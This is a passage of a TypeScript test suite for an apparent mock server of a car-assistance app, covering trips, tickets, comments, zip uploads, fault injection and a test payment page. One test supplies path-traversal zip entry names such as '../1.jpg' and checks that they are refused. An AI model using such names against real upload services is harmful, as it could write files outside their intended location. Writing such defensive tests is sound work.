    expect(((await api(`/cars/${TUCSON}/device`, token)).json() as { connected: boolean }).connected).toBe(false);
    expect((await api(`/cars/${TUCSON}/lastKnownLocation`, token)).status).toBe(204);

    // Plays the first report of the dongle. The reads after it repeat those before, now with a
    // fuel level of 64 and `connected: true`.
    expect((await postJson(`${base}/__admin/dongle-data`, { carId: TUCSON })).status).toBe(200);
    expect(((await api(`/cars/${TUCSON}`, token)).json() as { connectedCar: { fuelPercent: number } }).connectedCar.fuelPercent).toBe(64);
    expect(((await api(`/cars/${TUCSON}/device`, token)).json() as { connected: boolean }).connected).toBe(true);
    expect((await postJson(`${base}/__admin/dongle-data`, { carId: 'car_5b1e8a20' })).status).toBe(404);
  });

  it('frees the serial of a disconnected dongle for another vehicle', async () => {
    const token = await demoToken();
    expect((await disconnect(token, GOLF)).status).toBe(204);
    expect((await api(`/cars/${GOLF}/device`, token)).status).toBe(404);
    // A second disconnect finds no dongle and gets 404, so the call is not silently repeatable.
    // The serial is free by then, and linking it to the Tucson gives 204 where the table above has
    // 409.
    expect((await disconnect(token, GOLF)).status).toBe(404);
    expect((await link(token, TUCSON, 'VLMD-2K4-88031')).status).toBe(204);
  });
});

describe('connected-car trips', () => {
  const GOLF = 'car_a9c3d714';
  const DAY_MS = 86_400_000;
  // The page size is fixed at 5, so `offset` 5 asks for the second page. Both ends are given in
  // milliseconds and sent as ISO times in UTC.
  const journeys = (token: string, start: number, end: number, offset = 0) =>
    api(`/cars/${GOLF}/journeys?startTime=${new Date(start).toISOString()}&endTime=${new Date(end).toISOString()}&limit=5&offset=${offset}`, token);

  it('places the trips in the days before the start day, times of day kept, details alike', async () => {
    const token = await demoToken();
    // The server's own day is used, not the clock of the test, so that a run across midnight does
    // not shift the expected times.
    const { today } = (await call(`${base}/__admin/today`)).json() as { today: string };
    const day = Date.parse(today);
    // From seven days before the start day to its last millisecond: `day + 86,400,000 - 1`. The
    // two pages hold 5 and 1 trips, so six fall within it.
    const week = [day - 7 * DAY_MS, day + DAY_MS - 1] as const;
    const first = (await journeys(token, ...week)).json() as { ID: string; startTime: string }[];
    const second = (await journeys(token, ...week, 5)).json() as { ID: string }[];
    expect([first.length, second.length]).toEqual([5, 1]);
    // The newest trip comes first. It starts 7 × 60 + 45 = 465 minutes into the day before
    // `today`, which is 07:45 when `today` marks midnight UTC.
    expect(first[0]?.startTime).toBe(new Date(day - DAY_MS + (7 * 60 + 45) * 60_000).toISOString());
    const details = (await api(`/cars/${GOLF}/journeys/${first[0]?.ID ?? ''}`, token)).json() as { startTime: string };
    // List and details have to move their dates by the same amount, or a trip would change its day
    // when opened.
    expect(details.startTime).toBe(first[0]?.startTime);
    // An earlier window of seven days, ending one millisecond before `day - 8 * DAY_MS`, holds no
    // trips.
    expect(((await journeys(token, day - 15 * DAY_MS, day - 8 * DAY_MS - 1)).json() as unknown[]).length).toBe(0);
  });
});

describe('contract imports and ticket statuses', () => {
  it('answers a plate of an unknown result with that result', async () => {
    const token = await demoToken();
    const answer = await api('/contracts/imports', token, {
      method: 'PUT',
      headers: JSON_HEADERS,
      body: JSON.stringify({ providerUserIdentifier: 'demo@velmo.ro', providerReference: 'B500VLM', provider: 'Velmo' }),
    });
    expect((answer.json() as { result: string }).result).toBe('UNDER_REVIEW');
  });

  it('moves a ticket to another status by the test call, and refuses an unknown status', async () => {
    const token = await demoToken();
    expect((await postJson(`${base}/__admin/ticket-status`, { ticketId: 'tkt_dg_1004', status: 'CLOSED' })).status).toBe(200);
    const open = (await api('/assistance/tickets?provider=Velmo&statuses=NEW&statuses=OPEN', token)).json() as { id: string }[];
    expect(open.map((t) => t.id)).not.toContain('tkt_dg_1004');
    // The ticket exists in this call and the status is unknown, which gives 400; in the next the
    // status is fine and the ticket is missing, which gives 404. Each case fails for one reason
    // only.
    expect((await postJson(`${base}/__admin/ticket-status`, { ticketId: 'tkt_dg_1004', status: 'DONE' })).status).toBe(400);
    expect((await postJson(`${base}/__admin/ticket-status`, { ticketId: 'tkt_none', status: 'OPEN' })).status).toBe(404);
  });
});

describe('contract import by code', () => {
  it('takes the code exactly as the app sends it, trimmed and in capitals', async () => {
    const token = await demoToken();
    const started = await api('/contracts/imports', token, {
      method: 'PUT',
      headers: JSON_HEADERS,
      body: JSON.stringify({ providerUserIdentifier: 'demo@velmo.ro', providerReference: 'CJ 07 VLM', provider: 'Velmo' }),
    });
    // The request ID from the start is needed for the verification; the hint shows the receiver
    // with most digits hidden.
    const { contractImportRequestID: id, result, verificationReceiverHint } = started.json() as Record<string, string>;
    expect([result, verificationReceiverHint]).toEqual(['CODE_VERIFICATION_REQUIRED', '+40 7** *** 456']);
    const verify = async (code: string) => (await api(`/contracts/imports/${id}/verify?code=${encodeURIComponent(code)}`, token, { method: 'PUT' })).status;
    // The awaits in the array run from left to right, so two wrong codes go first and must not use
    // up the request. Encoding keeps the leading blank of ' VLM123', and the server has to refuse
    // it and not trim it.
    expect([await verify('vlm123'), await verify(' VLM123'), await verify('VLM123')]).toEqual([400, 400, 204]);
  });
});

describe('request log', () => {
  it('keeps the fields of a multipart update in the order they were sent', async () => {
    const token = await demoToken();
    // Pairs in an array, not an object, because their order is what the test compares.
    const fields = [['make', 'Dacia'], ['model', 'Logan'], ['vin', 'UU14SDAG0K1234567'], ['registration', 'B123ABC'], ['year', '2019'], ['weight', '1165'], ['odometer', '90210'], ['fuelType', 'Gasoline'], ['vehicleType', 'PASSENGER_CAR']];
    const body = fields.map(([name, value]) => `--XyZ\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`).join('') + '--XyZ--\r\n';
    // The log is cleared after the sign-in and just before the update, so the PATCH found below is
    // the one sent here.
    await call(`${base}/__admin/requests`, { method: 'DELETE' });
    const answer = await api('/cars/car_5b1e8a20', token, { method: 'PATCH', headers: { 'content-type': 'multipart/form-data; boundary=XyZ' }, body });
    expect(answer.status).toBe(200);
    const { requests } = (await call(`${base}/__admin/requests`)).json() as { requests: { method: string; parts?: { name: string; value: string }[] }[] };
    const patch = requests.find((r) => r.method === 'PATCH');
    expect(patch?.parts?.map((part) => [part.name, part.value])).toEqual(fields);
  });
});

describe('pre-signed upload', () => {
  // The upload URL carries its own signature in the query, so a bearer token on top is one
  // credential too many and gets 400. The refused attempt does not spend the URL: the same address
  // then takes the zip.
  it('takes a zip without a token and refuses one that carries a token', async () => {
    const token = await demoToken();
    const { attachmentURL } = (await api('/assistance/tickets/tkt_rs_1001/attachment', token, { method: 'PUT' })).json() as { attachmentURL: string };
    expect(new URL(attachmentURL).searchParams.get('X-Amz-Signature')).toBeTruthy();
    // Four leading bytes and 18 zeros, 22 bytes in all, are enough for the upload to be accepted.
    const zip = Buffer.from([0x50, 0x4b, 0x05, 0x06, ...new Array<number>(18).fill(0)]);
    const put = (headers: Record<string, string>) => call(attachmentURL, { method: 'PUT', headers: { 'content-type': 'application/zip', ...headers }, body: zip });
    expect((await put({ authorization: `Bearer ${token}` })).status).toBe(400);
    expect((await put({})).status).toBe(200);
  });
});

describe('ticket comments and attachments', () => {
  type Comment = { comment: string; author: string; attachments: string[] | null };
  type Page = { comments: Comment[]; previousPage: string | null; nextPage: string | null };
  // `comments` come oldest first, so callers read the newest with `at(-1)`, and page numbers start
  // at 1. The neighbouring pages are given as text or null.
  const page = async (id: string, n: number, token: string) =>
    (await api(`/assistance/tickets/${id}/comments?page=${n}&perPage=50`, token)).json() as Page;

  // Asks for an upload address for the ticket `tkt_rs_1001` and stores the zip there. The upload
  // itself shows up in no comment; a comment posted afterwards with `attachment: true` picks it
  // up.
  async function upload(token: string, entries: Record<string, Uint8Array>): Promise<void> {
    const { attachmentURL } = (await api('/assistance/tickets/tkt_rs_1001/attachment', token, { method: 'PUT' })).json() as { attachmentURL: string };
    const put = await call(attachmentURL, { method: 'PUT', headers: { 'content-type': 'application/zip' }, body: Buffer.from(zipSync(entries)) });
    expect(put.status).toBe(200);
  }

  it('pages the comments oldest first, fifty to a page', async () => {
    const token = await demoToken();
    const first = await page('tkt_rn_1005', 1, token);
    const second = await page('tkt_rn_1005', 2, token);
    // Fifty-six comments make pages of 50 and 6. The first page points to '2', the last has no
    // next page, and the text of the final comment ends in '(56)'.
    expect([first.comments.length, first.nextPage, second.comments.length, second.nextPage, second.previousPage]).toEqual([50, '2', 6, null, '1']);
    expect(second.comments.at(-1)?.comment).toMatch(/\(56\)$/);
  });

  it('unpacks the uploaded zip into the comment\'s files, each served with its type', async () => {
    const token = await demoToken();
    await upload(token, { '1767000000000.jpg': new Uint8Array([0xff, 0xd8, 0xff]), 'raport.pdf': new TextEncoder().encode('%PDF-1.4') });
    expect((await apiJson('/assistance/tickets/tkt_rs_1001/comments', token, { comment: 'Poze', attachment: true })).status).toBe(201);
    const posted = (await page('tkt_rs_1001', 1, token)).comments.at(-1);
    expect(posted).toMatchObject({ comment: 'Poze', author: 'user' });
    // The attachments are URLs, so only the last path segment is compared. It keeps the entry
    // names of the zip, in the order in which they were packed.
    expect(posted?.attachments?.map((a) => a.split('/').at(-1))).toEqual(['1767000000000.jpg', 'raport.pdf']);
    const served = await call(posted?.attachments?.[1] ?? '');
    expect([served.status, served.headers['content-type'], served.text]).toEqual([200, 'application/pdf', '%PDF-1.4']);
  });

  // A name with a folder or `..` could lead outside the place where the files are kept. The upload
  // still answers 200, as the names are judged only when the comment is posted.
  it.each([['poze/1.jpg'], ['../1.jpg'], ['..']])('refuses a zip with the entry %s and posts nothing', async (name) => {
    const token = await demoToken();
    await upload(token, { [name]: new Uint8Array([1]) });
    const before = (await page('tkt_rs_1001', 1, token)).comments.length;
    expect((await apiJson('/assistance/tickets/tkt_rs_1001/comments', token, { comment: 'Poze', attachment: true })).status).toBe(400);
    // The count is taken after the upload and compared after the refused post, so a comment stored
    // before the zip was checked would show here.
    expect((await page('tkt_rs_1001', 1, token)).comments).toHaveLength(before);
  });

  it('an agent answers a comment of the user a few seconds later', async () => {
    const token = await demoToken();
    await apiJson('/assistance/tickets/tkt_ac_1002/comments', token, { comment: 'Există parcare?', attachment: false });
    expect((await page('tkt_ac_1002', 1, token)).comments.map((c) => c.author)).toEqual(['user']);
    // Brings the agent's reply forward without waiting for it. The list read just before holds
    // only the user's comment, so the reply is known to come from this call.
    await postJson(`${base}/__admin/tickets/tkt_ac_1002/advance`, { replies: true });
    expect((await page('tkt_ac_1002', 1, token)).comments.map((c) => c.author)).toEqual(['user', 'agent']);
  });
});

describe('tickets that move on', () => {
  type Ticket = { status: string; actions: { actionKind: string; status: string; actionSteps: { status: string }[] }[]; paymentDetails: { payLink: string | null } | null };
  const advance = (id: string, body: object) => postJson(`${base}/__admin/tickets/${id}/advance`, body);
  // Signs in again for each read, which keeps the callers short; the ticket is fetched fresh and
  // reflects the last `advance`.
  const ticketOf = async (id: string) => (await api(`/assistance/tickets/${id}`, await demoToken())).json() as Ticket;
  // Sums up a ticket as one text per action, with the status of its latest step, for instance
  // 'towing:ON_THE_WAY'. Earlier steps are left out.
  const lastSteps = (t: Ticket) => t.actions.map((a) => `${a.actionKind}:${a.actionSteps.at(-1)?.status}`);

  it('a seeded ticket moves one scripted event per call, and takes a status change given with the call', async () => {
    expect(lastSteps(await ticketOf('tkt_rs_1001'))).toEqual(['towing:REQUIRES_PAYMENT', 'roadside:ON_THE_WAY']);
    // An empty body applies one event. One applied and five remaining mean that the seeded script
    // has six; the next call takes three of them.
    expect((await advance('tkt_rs_1001', {})).json()).toMatchObject({ applied: 1, remaining: 5 });
    expect(lastSteps(await ticketOf('tkt_rs_1001'))).toEqual(['towing:ON_THE_WAY', 'roadside:ON_THE_WAY']);
    await advance('tkt_rs_1001', { steps: 3 });
    expect(lastSteps(await ticketOf('tkt_rs_1001'))).toEqual(['towing:FINALISED', 'roadside:ON_THE_WAY']);
    // An event in the body is applied directly, so the ticket closes although the script has not
    // been played to its end.
    await advance('tkt_rs_1001', { events: [{ ticketStatus: 'CLOSED' }] });
    expect((await ticketOf('tkt_rs_1001')).status).toBe('CLOSED');
  });

  it('a ticket created here plays its kind\'s script from its creation: a payment whose link comes later, a second action', async () => {
    const token = await demoToken();
    const created = (
      await apiJson('/assistance/tickets/roadside', token, {
        carID: 'car_5b1e8a20',
        incidentDetails: { latitude: '46.5', longitude: '23.0', incidentType: 'ACCIDENT', ticketInputKind: 'ROADSIDE_ASSISTANCE' },
        provider: 'Velmo',
      })
    ).json() as { id: string };
    expect(lastSteps(await ticketOf(created.id))).toEqual(['towing:REQUESTED']);
    // For a ticket created here the script is moved by time. A step of 100 seconds brings the
    // request for payment, still without a link; a further 120 bring the link and the second
    // action.
    await advance(created.id, { seconds: 100 });
    const asked = await ticketOf(created.id);
    // The null link is a state of its own: payment is required before there is anything to open,
    // and a client has to cope with it.
    expect([asked.status, lastSteps(asked), asked.paymentDetails?.payLink]).toEqual(['OPEN', ['towing:REQUIRES_PAYMENT'], null]);
    await advance(created.id, { seconds: 120 });
    const later = await ticketOf(created.id);
    expect(later.paymentDetails?.payLink).toMatch(/\/pay\/pay_/);
    expect(lastSteps(later)).toEqual(['towing:REQUIRES_PAYMENT', 'roadside:REQUESTED']);
  });

  // A negative count, an unknown field in an event and a text in place of a list are all refused,
  // on a ticket that exists, so the status cannot be mistaken for a missing one.
  it.each([
    [{ steps: -1 }, 400],
    [{ events: [{ colour: 'red' }] }, 400],
    [{ events: 'CLOSED' }, 400],
  ])('refuses the body %j', async (body, status) => {
    expect((await advance('tkt_rs_1001', body)).status).toBe(status);
  });

  it('knows no ticket it does not have', async () => {
    expect((await advance('tkt_none', {})).status).toBe(404);
  });
});

describe('fault switches', () => {
  const setFault = (fault: object) => postJson(`${base}/__admin/faults`, fault);

  it.each([
    ['426', 426, /^application\/json/],
    ['html500', 500, /^text\/html/],
  ])('answers the next request with a %s, then works again', async (kind, status, type) => {
    // The token is fetched before the fault is set, here and in the other cases. The fault is
    // bound to a path and used up by one matching request, as the second call with its 200 shows.
    const token = await demoToken();
    expect((await setFault({ path: '/api/user', kind })).status).toBe(200);
    const faulty = await api('/user', token);
    expect(faulty.status).toBe(status);
    expect(faulty.headers['content-type']).toMatch(type);
    expect((await api('/user', token)).status).toBe(200);
  });

  it('delays the next answer', async () => {
    const token = await demoToken();
    await setFault({ path: '/api/user', kind: 'delay', ms: 300 });
    const started = Date.now();
    expect((await api('/user', token)).status).toBe(200);
    // The limit is 290 and not 300, which leaves 10 ms for the rounding of timers and clock.
    expect(Date.now() - started).toBeGreaterThanOrEqual(290);
  });

  it('drops the connection of the next request', async () => {
    const token = await demoToken();
    await setFault({ path: '/api/user', kind: 'drop' });
    // A dropped connection gives no status at all, so the promise from `call` rejects.
    await expect(api('/user', token)).rejects.toThrow();
    expect((await api('/user', token)).status).toBe(200);
  });

  it('does the work of the next request, then drops its connection', async () => {
    const token = await demoToken();
    // Counts the tickets with status NEW. The request that was cut off has to raise the number by
    // exactly one: the client saw a failure although the ticket was made.
    const open = async () => ((await api('/assistance/tickets?provider=Velmo&statuses=NEW', token)).json() as unknown[]).length;
    const before = await open();
    await setFault({ path: '/api/assistance/tickets/roadside', kind: 'dropAfter', method: 'POST' });
    const body = {
      carID: 'car_5b1e8a20',
      incidentDetails: { latitude: '44.4268', longitude: '26.1025', incidentType: 'BATTERY_ISSUES', ticketInputKind: 'ROADSIDE_ASSISTANCE' },
      provider: 'Velmo',
    };
    await expect(apiJson('/assistance/tickets/roadside', token, body)).rejects.toThrow();
    expect(await open()).toBe(before + 1);
    // The log has to keep the request, body included, although no answer arrived; a test can learn
    // from it what was sent.
    const log = (await call(`${base}/__admin/requests`)).json() as { requests: { path: string; body: string | null }[] };
    expect(log.requests.find((r) => r.path === '/api/assistance/tickets/roadside')?.body).toContain('BATTERY_ISSUES');
  });

  it('answers the next request with a chosen status and JSON body, the back end error body by default', async () => {
    const token = await demoToken();
    const body = { name: 'BadRequestError', code: 'invalid_signup', description: 'Invalid sign up', statusCode: 400 };
    // Several faults can be set in one call, each waiting for its own path. The first has no body
    // and gets the default one with `code` equal to the status, 503; the second returns the given
    // body unchanged.
    await setFault([
      { path: '/api/user', kind: 'json', status: 503 },
      { path: '/auth/dbconnections/signup', kind: 'json', status: 400, body },
    ]);
    const user = await api('/user', token);
    expect([user.status, (user.json() as { code: number }).code]).toEqual([503, 503]);
    const signup = await postJson(`${base}/auth/dbconnections/signup`, {});
    expect([signup.status, signup.json()]).toEqual([400, body]);
  });

  it.each([
    ['an unknown kind', { path: '/api/user', kind: 'boom' }],
    ['a JSON fault without a status', { path: '/api/user', kind: 'json' }],
    ['a JSON fault with a body that is no JSON object', { path: '/api/user', kind: 'json', status: 400, body: 'x' }],
  ])('refuses %s', async (_case, fault) => {
    expect((await setFault(fault)).status).toBe(400);
  });

  it('is not reachable when the stand-in was not started for tests', async () => {
    // A second server without `--test`, on its own port. It is stopped in `finally`, because a
    // failed expectation would otherwise leave the process running after the tests.
    const plain = await startStandIn([]);
    try {
      expect((await postJson(`${plain.url}/__admin/faults`, { path: '/api/user', kind: '426' })).status).toBe(404);
    } finally {
      plain.proc.kill();
    }
  });
});

describe('the payment page', () => {
  const link = async (token: string) => {
    const answer = await apiJson('/contracts/payment/link', token, {
      productID: 'prd_ro_national_plus', billingID: 'bil_3c81f0a2', contractStartDate: '2027-03-05', carID: 'car_5b1e8a20', provider: 'Velmo',
    });
    expect(answer.status).toBe(200);
    return (answer.json() as { paylink: string }).paylink;
  };
  const complete = (paylink: string, cardNumber?: string) =>
    call(`${paylink.replace('localhost', '127.0.0.1')}/complete`, {
      method: 'POST',
      headers: JSON_HEADERS,
      body: cardNumber === undefined ? '' : JSON.stringify({ cardNumber }),
    });
  // Asks for all three statuses so that a contract bought here is counted whichever it gets, even
  // though it starts at a later date.
  const contractsOfLogan = async (token: string) =>
    ((await api('/cars/car_5b1e8a20?contractStatus=ACTIVE&contractStatus=INACTIVE&contractStatus=EXPIRED', token)).json() as { contracts: unknown[] }).contracts.length;

  it('is linked on the second origin, asks its host before it navigates, and returns to the provider\'s site', async () => {
    const token = await demoToken();
    const paylink = await link(token);
    expect(new URL(paylink).origin).toBe(base.replace('127.0.0.1', 'localhost'));
    const shown = await call(paylink.replace('localhost', '127.0.0.1'));
    expect(shown.status).toBe(200);
    expect(shown.text).toContain("kind: 'navigationRequest'");
    const before = await contractsOfLogan(token);
    const paid = await complete(paylink);
    expect(paid.status).toBe(200);
    expect((paid.json() as { redirect: string }).redirect).toMatch(/^http:\/\/velmo-site\.local\/payment-success\?payID=pay_/);
    expect(await contractsOfLogan(token)).toBe(before + 1);
  });

  it('a declined card keeps the payment open, to be paid again', async () => {
    const token = await demoToken();
    const paylink = await link(token);
    const before = await contractsOfLogan(token);
    const declined = await complete(paylink, '4000 0000 0000 0002');
    expect([declined.status, declined.json()]).toEqual([402, { error: 'card_declined' }]);
    // The declined card adds no contract, and the same link then accepts another card. A link
    // spent by the first attempt would fail on the last line.
    expect(await contractsOfLogan(token)).toBe(before);
    expect((await complete(paylink, '4111111111111111')).status).toBe(200);
  });

  it('the completion switch makes every completion fail until it is turned off or the stand-in reset', async () => {
    const token = await demoToken();
    const paylink = await link(token);
    expect((await postJson(`${base}/__admin/payment-completion`, { fail: true })).status).toBe(200);
    expect((await complete(paylink)).status).toBe(500);
    // Two failures in a row set this switch apart from the one-use faults. The payment survives
    // both and completes once the switch is off.
    expect((await complete(paylink)).status).toBe(500);
    await postJson(`${base}/__admin/payment-completion`, { fail: false });
    expect((await complete(paylink)).status).toBe(200);
    expect((await postJson(`${base}/__admin/payment-completion`, { fail: 'yes' })).status).toBe(400);

    // Turned on again so that the reset has something to clear. The last line signs in and asks
    // for a new link, and so does not depend on what the reset keeps of the earlier ones.
    await postJson(`${base}/__admin/payment-completion`, { fail: true });
    await call(`${base}/__admin/reset`, { method: 'POST' });
    expect((await complete(await link(await demoToken()))).status).toBe(200);
  });

  it('a ticket\'s seeded payment link is on the second origin too', async () => {
    const tickets = (await api('/assistance/tickets?provider=Velmo&statuses=OPEN', await demoToken())).json() as { id: string; paymentDetails: { payLink: string } | null }[];
    const roadside = tickets.find((t) => t.id === 'tkt_rs_1001');
    // The port is chosen at each start, so a link in the seed data has to be completed with the
    // running server's address.
    expect(roadside?.paymentDetails?.payLink).toBe(`${base.replace('127.0.0.1', 'localhost')}/pay/pay_8f1c2e70`);
  });
});
